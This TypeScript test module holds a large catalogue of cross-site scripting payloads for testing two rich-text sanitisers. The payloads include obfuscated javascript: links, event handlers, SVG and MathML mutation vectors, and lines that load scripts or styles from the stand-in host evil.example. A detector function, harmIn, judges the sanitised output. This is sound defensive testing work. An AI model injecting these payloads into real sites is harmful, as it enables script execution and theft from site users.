/*
 * Markup that tries to run a script, or to send a reader elsewhere, through rich text: the tests
 * of both sanitisers (the client's RichText and the server's sanitizeRichText) run every entry and
 * hold what comes out to `harmIn`. Only tests import this module. A new way in is added here, once,
 * for both.
 */

export interface Attack {
  name: string
  html: string
}

const SCRIPT_LINKS: [string, string][] = [
  ['a plain script link', 'javascript:alert(1)'],
  ['spaces and a line separator before it', '  \u2028javascript:alert(1)'],
  ['a paragraph separator before it', '\u2029javascript:alert(1)'],
  ['a no-break space before it', '\u00a0javascript:alert(1)'],
  ['an ideographic space before it', '\u3000javascript:alert(1)'],
  ['a zero-width space before it', '\u200bjavascript:alert(1)'],
  ['a byte-order mark before it', '\ufeffjavascript:alert(1)'],
  ['a control character before it', '\u0001javascript:alert(1)'],
  ['a tab inside the scheme', 'java\tscript:alert(1)'],
  ['a line break inside the scheme, as an entity', 'jav&#x0A;ascript:alert(1)'],
  ['a tab inside the scheme, as an entity', 'java&#x09;script:alert(1)'],
  ['a line separator before it, as an entity', '&#x2028;javascript:alert(1)'],
  ['a separator before the colon', 'javascript\u2028:alert(1)'],
  ['mixed case', 'jAvAsCrIpT:alert(1)'],
  ['the colon as a named entity', 'javascript&colon;alert(1)'],
  ['a letter as a numeric entity', '&#106;avascript:alert(1)'],
  ['every letter as a padded entity without semicolons', '&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)'],
  ['vbscript', 'vbscript:msgbox(1)'],
  ['a data document', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
]

/** More ways in, each as markup whose script is `alert(1)`. */
const PAYLOADS = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=data:text/javascript,alert(1)></SCRIPT>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '"><script>alert(1)</script>',
  "'><img src=x onerror=alert(1)>",
  '<img src=x onerror=alert(1)>',
  '<img src=x onerror="alert(1)">',
  '<IMG SRC=x oNeRrOr=alert(1)>',
  '<img src="x` `<script>alert(1)</script>"` `>',
  '<img """><script>alert(1)</script>">',
  '<img srcset="x" onerror=alert(1)>',
  '<picture><source srcset=x><img src=x onerror=alert(1)></picture>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="10" y="20">点我</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName=onmouseover to=alert(1)>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><image href=1 onerror=alert(1) /></svg>#x" />',
  '<math href="javascript:alert(1)">点我</math>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<xmp><p title="</xmp><img src=x onerror=alert(1)>">',
  '<noembed><img title="</noembed><img src=x onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
  '<a href="javascript:alert(1)">点我</a>',
  '<a href="JaVaScRiPt:alert(1)">点我</a>',
  '<a href="&#106;avascript:alert(1)">点我</a>',
  '<a href="jav&#x09;ascript:alert(1)">点我</a>',
  '<a href=" javascript:alert(1)">点我</a>',
  '<a href="data:text/html,<script>alert(1)</script>">点我</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>',
  '<a href="vbscript:alert(1)">点我</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=parent.alert(1)&gt;"></iframe>',
  '<object data="data:text/html,<script>alert(1)</script>"></object>',
  '<embed src="data:text/html,<script>alert(1)</script>">',
  '<body onload=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)></select>',
  '<textarea autofocus onfocus=alert(1)></textarea>',
  '<marquee onstart=alert(1)>暖柚</marquee>',
  '<p onmouseover=alert(1) style="position:fixed;inset:0">暖柚</p>',
  '<div style="background:url(javascript:alert(1))">暖柚</div>',
  '<p style="width:expression(alert(1))">暖柚</p>',
  '<style>@import "javascript:alert(1)";</style>',
  '<style>*{background:url("javascript:alert(1)")}</style>',
  '<link rel=stylesheet href="javascript:alert(1)">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<form action="javascript:alert(1)"><button>提交</button></form>',
  '<button formaction="javascript:alert(1)">提交</button>',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<xss onpointerover=alert(1) style=display:block>暖柚</xss>',
  '<img src=x id=dmFyIGE9 onerror=eval(atob(this.id))>暖柚',
  '<p><img src=x onerror=alert(1)></p><p>暖通</p>',
  '<img src=x width="20%" onload=alert(1) onerror=alert(1)>',
  '<a href="http://localhost/" onclick=alert(1)>链接</a>',
]

/*
 * More ways in, by kind, each named by its kind and its markup. Whatever would run calls alert(1),
 * so a test in a browser fails on any dialog; the mutation vectors are shaped after DOMPurify's own
 * tests (markup harmless once parsed and written out, harmful when parsed again).
 */
const SCRIPTS: string[] = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<script src="data:text/javascript,alert(1)"></script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<script\x20type="text/javascript">alert(1);</script>',
  '<script>/*</script><script>*/alert(1)</script>',
  '<<script>alert(1);//<</script>',
  '<script type="module">alert(1)</script>',
  '<p>文字<script>alert(1)</script>后文</p>',
  '<script/src="//evil.example/x.js"></script>',
]

const HANDLERS: string[] = [
  '<img src=x onerror=alert(1)>',
  '<img src="x" onerror="alert(1)" alt="图像">',
  '<IMG SRC=x OnErRoR=alert(1)>',
  '<img src=x onerror\x0d=alert(1)>',
  '<img/src=x/onerror=alert(1)>',
  '<p onclick="alert(1)">点我</p>',
  '<p onmouseover="alert(1)" style="text-align: center;">悬停</p>',
  '<body onload=alert(1)>',
  '<div onpointerenter=alert(1)>进入</div>',
  '<input autofocus onfocus=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>滚动</marquee>',
  '<select autofocus onfocus=alert(1)>',
  '<textarea autofocus onfocus=alert(1)>',
  '<keygen autofocus onfocus=alert(1)>',
  '<strong onanimationstart=alert(1) style="animation-name: x">粗</strong>',
  '<li ontransitionend=alert(1)>条目</li>',
  '<h3 onbeforecopy=alert(1) contenteditable>标题</h3>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<p><img src="/static/images/pages/logo.png" onload="alert(1)"></p>',
]

const ADDRESSES: string[] = [
  '<a href="javascript:alert(1)">链接</a>',
  '<a href="JaVaScRiPt:alert(1)">链接</a>',
  '<a href=" javascript:alert(1)">链接</a>',
  '<a href="\x01javascript:alert(1)">链接</a>',
  '<a href="java\tscript:alert(1)">链接</a>',
  '<a href="java\nscript:alert(1)">链接</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">链接</a>',
  '<a href="&#x6A;avascript&#x3A;alert(1)">链接</a>',
  '<a href="javascript&colon;alert(1)">链接</a>',
  '<a href="jav&#x09;ascript:alert(1)">链接</a>',
  '<a href="  \u2028javascript:alert(1)">链接</a>',
  '<a href="vbscript:msgbox(1)">链接</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">链接</a>',
  '<a href="data:text/html,<script>alert(1)</script>">链接</a>',
  '<img src="javascript:alert(1)">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<img src="//evil.example/x.png" onerror="alert(1)">',
  '<form action="javascript:alert(1)"><button>提交</button></form>',
  '<button formaction="javascript:alert(1)">提交</button>',
  '<a href="javascript:void(0)" onclick="alert(1)">链接</a>',
  '<img srcset="x 1x, javascript:alert(1) 2x">',
  '<a href="https://example.com" target="_top">外链</a>',
]

const SVG: string[] = [
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">点</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"></use></svg>',
  '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>',
  '<svg><foreignObject><iframe srcdoc="<script>alert(1)</script>"></iframe></foreignObject></svg>',
  '<svg><image href="javascript:alert(1)"/></svg>',
  '<svg><style>@import "//evil.example/x.css";</style></svg>',
  '<svg><desc><img src=x onerror=alert(1)></desc></svg>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">点</maction></math>',
]

const FRAMES: string[] = [
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=alert(1)&gt;"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="data:text/html,<script>alert(1)</script>">',
  '<base href="javascript:alert(1)//">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<link rel="stylesheet" href="//evil.example/x.css">',
  '<frameset onload=alert(1)>',
  '<portal src="//evil.example"></portal>',
]

const STYLES: string[] = [
  '<p style="position: fixed; inset: 0; z-index: 9999; background: red;">盖住整页</p>',
  '<p style="background-image: url(javascript:alert(1))">背景</p>',
  '<p style="width: expression(alert(1))">旧 IE</p>',
  '<p style="behavior: url(x.htc)">行为</p>',
  '<style>body { display: none }</style>',
  '<style>@import url("//evil.example/x.css");</style>',
  '<img src="/static/images/pages/logo.png" style="width: 100%; position: absolute; top: 0;">',
  '<p style="text-align: center; color: red; font-size: 99px;">放大</p>',
  '<p class="ql-align-center van-overlay app-frame">类名</p>',
  '<div style="-moz-binding: url(//evil.example/x.xml#x)">绑定</div>',
  '<p style="text-align: center;}*{display:none">闭合</p>',
]

const MUTATIONS: string[] = [
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<title><img src=x onerror=alert(1)></title>',
  '<textarea><img src=x onerror=alert(1)></textarea>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<iframe><img src=x onerror=alert(1)></iframe>',
  '<noembed><img src=x onerror=alert(1)></noembed>',
  '<noframes><img src=x onerror=alert(1)></noframes>',
  '<plaintext><img src=x onerror=alert(1)>',
  '<!--<img src=x onerror=alert(1)>-->',
  '<!--><img src=x onerror=alert(1)>-->',
  '<!-- --!><img src=x onerror=alert(1)> -->',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<?xml version="1.0"?><img src=x onerror=alert(1)>',
  '<img src="x` `<script>alert(1)</script>"` `>',
  '<a href="https://example.com/"title="x"onmouseover="alert(1)">链接</a>',
  '<p id="</p><img src=x onerror=alert(1)>">文字</p>',
  '<img alt="<x" title="/><img src=x onerror=alert(1)>">',
  '<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=alert(1)>">',
  '<table><td><svg><foreignObject><p>x</p><img src=x onerror=alert(1)></foreignObject></svg></td></table>',
  '<div><ul><li><a href=https://example.com/ id="</li></ul><img src=x onerror=alert(1)>">条</a></li></ul></div>',
  '<listing>&lt;img src=x onerror=alert(1)&gt;</listing>',
  '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></math>',
  '<a href="https://example.com/">&lt;script&gt;alert(1)&lt;/script&gt;</a>',
]

const ODD: string[] = [
  '<IMG SRC=`javascript:alert(1)`>',
  '<img src=x onerror=&#97;&#108;&#101;&#114;&#116;(1)>',
  '<img src=x onerror="\\u0061lert(1)">',
  '"><img src=x onerror=alert(1)>',
  "'><script>alert(1)</script>",
  '</p></li></ul><script>alert(1)</script>',
  '<p>暖通<b>加粗</b><i>斜体</i><u>下划线</u></p><img src=x onerror=alert(1)>',
  '<input type="image" src="x" onerror="alert(1)">',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<form id="test"></form><button form="test" formaction="javascript:alert(1)">X</button>',
  '<object type="text/x-scriptlet" data="//evil.example/x.sct"></object>',
  '<div id="app" v-html="1"></div>{{constructor.constructor("alert(1)")()}}',
  '<a href="https://example.com/" ping="https://evil.example/">链接</a>',
  '<img src="/static/images/pages/logo.png" width="20%" height="auto" alt="图像" onerror="alert(1)" data-x="1">',
  '\u202e<img src=x onerror=alert(1)>',
  '<p>😀🔥 正常的表情</p><script>alert(1)</script>',
]

const byKind = (kind: string, list: string[]): Attack[] => list.map((html) => ({ name: `${kind}: ${html}`, html }))

export const RICH_TEXT_ATTACKS: Attack[] = [
  ...SCRIPT_LINKS.map(([name, link]) => ({ name: `a link: ${name}`, html: `<p><a href="${link}">看这里</a></p>` })),
  ...SCRIPT_LINKS.map(([name, link]) => ({ name: `a picture: ${name}`, html: `<p><img src="${link}" alt="图"></p>` })),
  { name: 'a link to another host without its scheme', html: '<a href="//evil.example/login">登录</a>' },
  { name: 'a link to another host behind a backslash', html: '<a href="/\\evil.example/login">登录</a>' },
  { name: 'an SVG picture with a handler as a data address', html: '<img src="data:image/svg+xml,<svg onload=alert(1)>">' },
  { name: 'a handler on a picture', html: '<img src=x onerror=alert(1)>' },
  { name: 'a handler on a paragraph', html: '<p onclick="alert(1)" onmouseover=alert(2)>点我</p>' },
  { name: 'a script', html: '<p>前</p><script>alert(1)</script><p>后</p>' },
  { name: 'a script inside SVG', html: '<svg><script>alert(1)</script></svg>' },
  { name: 'a frame with a script address', html: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'an object', html: '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">' },
  { name: 'a form that posts to a script', html: '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">提交</button></form>' },
  { name: 'a style that loads a script address', html: '<p style="background:url(javascript:alert(1))">背景</p>' },
  { name: 'a style element', html: '<style>body{display:none}</style><p>正文</p>' },
  { name: 'markup that mutates when parsed again', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>' },
  { name: 'a comment that hides a tag', html: '<!--<img src="--><img src=x onerror=alert(1)//">' },
  { name: 'a base address for every link', html: '<base href="javascript:alert(1)//"><a href="/a">链接</a>' },
  ...PAYLOADS.map((html) => ({ name: `a payload: ${html}`, html })),
  ...byKind('a script', SCRIPTS),
  ...byKind('an event handler', HANDLERS),
  ...byKind('an address that runs or leaves', ADDRESSES),
  ...byKind('SVG or MathML', SVG),
  ...byKind('a frame, an object or a document', FRAMES),
  ...byKind('a style that restyles the app', STYLES),
  ...byKind('markup that mutates when parsed again', MUTATIONS),
  ...byKind('an odd way in', ODD),
].filter((attack, i, all) => all.findIndex((other) => other.html === attack.html) === i)

const ENTITIES: Record<string, string> = { amp: '&', quot: '"', apos: "'", lt: '<', gt: '>', nbsp: '\u00a0', colon: ':', tab: '\t', newline: '\n' }

/** An attribute value as the browser reads it. */
const decoded = (value: string) =>
  value.replace(/&(?:#x([0-9a-f]+);?|#(\d+);?|([a-z]+);)/gi, (whole, hex: string, dec: string, name: string) =>
    hex ? String.fromCodePoint(parseInt(hex, 16)) : dec ? String.fromCodePoint(Number(dec)) : (ENTITIES[name.toLowerCase()] ?? whole),
  )

const DANGEROUS_TAGS = /^(script|iframe|frame|object|embed|style|form|input|base|link|meta)$/i
const ADDRESS_ATTRIBUTES = new Set(['href', 'src', 'action', 'formaction', 'xlink:href', 'poster', 'srcset', 'data', 'background'])
/** A start tag of written-out markup: its name and its attributes, quoted values read whole (a ">" inside one included). */
const TAG = /<([a-z][^\s/>]*)((?:[^>"']|"[^"]*"|'[^']*')*)>/gi
const ATTRIBUTE = /([^\s"'>/=]+)(?:\s*=\s*(?:"([^"]*)"|'([^']*)'|([^\s"'=<>`]+)))?/g

/**
 * What is harmful in sanitised markup, or undefined: a tag that runs or loads something, an event
 * handler, or an address that is not http(s) or this site's own (read as a browser would, with
 * everything unseen taken out). Tags and attributes are read as a browser reads written-out
 * markup, so text inside an attribute's quotes (`title="<img onerror=…>"`) is no tag. Written
 * apart from the sanitisers' own rules, to judge them.
 */
export function harmIn(markup: string): string | undefined {
  for (const [, tag, attributes] of markup.replace(/<!--[\s\S]*?-->/g, '').matchAll(TAG)) {
    if (DANGEROUS_TAGS.test(tag)) return `a <${tag.toLowerCase()}> element`
    for (const [, name, double, single, bare] of attributes.matchAll(ATTRIBUTE)) {
      const attribute = name.toLowerCase()
      const value = decoded(double ?? single ?? bare ?? '')
      if (attribute.startsWith('on')) return 'an event handler'
      if (attribute === 'style' && /url\s*\(\s*['"]?\s*javascript/i.test(value)) return 'a script address in a style'
      if (!ADDRESS_ATTRIBUTES.has(attribute)) continue
      const address = value.replace(/[\p{Cc}\p{Cf}\p{Z}]/gu, '').toLowerCase()
      const scheme = /^([a-z][a-z0-9+.-]*):/.exec(address)?.[1]
      if ((scheme && scheme !== 'http' && scheme !== 'https') || /^[\\/]{2}/.test(address)) return `${attribute}="${address}"`
    }
  }
  return undefined
}
